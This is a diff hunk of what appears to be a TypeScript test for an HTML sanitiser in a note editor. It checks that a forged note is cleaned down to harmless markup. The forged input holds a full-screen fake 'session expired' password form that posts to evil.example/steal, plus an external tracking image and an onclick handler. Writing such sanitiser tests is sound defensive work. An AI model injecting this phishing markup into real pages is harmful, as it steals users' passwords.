@@ -22,11 +22,11 @@ const FORGED =
   '<style>header,nav{display:none}</style><div style="position:fixed;inset:0;z-index:99">' +
   '<form action="https://evil.example/steal"><p id="session">Sitzung abgelaufen</p><input type="password" name="pw">' +
   '</form></div><img src="https://evil.example/p.png"><p onclick="alert(1)"><strong>ok</strong></p>';
-const FORGED_LEFT = '<p>Sitzung abgelaufen</p><img /><p><strong>ok</strong></p>';
-// A note of the editor (in the backend's serialisation: its pictures close themselves).
+const FORGED_LEFT = '<p>Sitzung abgelaufen</p><img><p><strong>ok</strong></p>';
+// A note as the editor writes it.
 const LEGITIMATE =
   '<p><strong>fett</strong> <a href="https://a.example/" target="_blank" rel="noopener noreferrer">Link</a> ' +
-  `<span style="color: rgb(230, 0, 0);">rot</span></p><p class="ql-align-center"><img src="${PNG}" style="width: 50%;" /></p>`;
+  `<span style="color: rgb(230, 0, 0);">rot</span></p><p class="ql-align-center"><img src="${PNG}" style="width: 50%;"></p>`;
 
 const note = (html: string): NoteObject => ({
   type: 'note',
